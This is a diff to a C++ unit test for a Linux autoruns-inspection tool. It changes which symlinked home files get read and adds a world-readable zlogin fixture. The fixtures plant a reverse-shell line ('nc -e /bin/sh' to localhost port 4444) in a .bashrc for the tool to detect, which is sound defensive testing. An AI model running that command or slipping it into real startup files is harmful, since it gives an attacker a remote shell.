@@ -197,8 +197,9 @@ TEST(CheckAutorunsLinux, ScheduledAndStartupFiles) {
 }
 
 // The homes come from the tree's password database; as root every home is read (once per
-// folder), otherwise the agent's own only; a file reached from a home that its user does
-// not own is not read; files over the cap and unreadable folders are error entries.
+// folder), otherwise the agent's own only; a file reached from a home that its user neither
+// owns nor could read as anyone is not read; files over the cap and unreadable folders are
+// error entries.
 TEST(CheckAutorunsLinux, HomesOwnersAndLimits) {
   TempTree t;
   t.file("etc/passwd", PASSWD);
@@ -208,7 +209,10 @@ TEST(CheckAutorunsLinux, HomesOwnersAndLimits) {
   t.file("home/alice/.config/autostart/upd.desktop", "[Desktop Entry]\nExec=/home/alice/.u\n");
   t.file("home/bob/.zshrc", "PS1=\"$(whoami)> \"\n");
   t.file("etc/secret", "curl http://127.0.0.1/root-only\n");
-  make_link(t, "/etc/secret", "home/bob/.profile");  // bob's link to a file root owns
+  ::chmod(t.path("etc/secret").c_str(), 0600);
+  make_link(t, "/etc/secret", "home/bob/.profile");  // bob's link to a file only root reads
+  t.file("etc/zsh/zlogin", "echo shared\n");
+  make_link(t, "/etc/zsh/zlogin", "home/bob/.zlogin");  // one every account may read
   for (const char* f :
        {"home/alice/.bashrc", "home/alice/.config/autostart/upd.desktop", "home/alice"})
     if (!own(t, f, 1000)) GTEST_SKIP() << "needs root";
@@ -225,12 +229,14 @@ TEST(CheckAutorunsLinux, HomesOwnersAndLimits) {
                 entry(".bashrc", "nc -e /bin/sh 127.0.0.1 4444 &", "/home/alice/.bashrc:5",
                       "shell_startup"),
                 entry(".zshrc", "PS1=\"$(whoami)> \"", "/home/bob/.zshrc:1", "shell_startup"),
+                entry(".zlogin", "echo shared", "/home/bob/.zlogin:1", "shell_startup"),
             }));
   EXPECT_EQ(
       json(errors_of(as_root)),
       json({json{{"error", "Failed to read /etc/cron.d/huge: larger than 1048576 bytes"}},
             json{{"error",
-                  "Failed to read /home/bob/.profile: owned by uid 0, not by the home's user"}}}));
+                  "Failed to read /home/bob/.profile: owned by uid 0 and not readable by all, "
+                  "not by the home's user"}}}));
 
   // As alice: her files only; bob's home is not looked at.
   const json as_alice = CheckAutorunsTool::_collect_linux(linux_host(t, 1000));
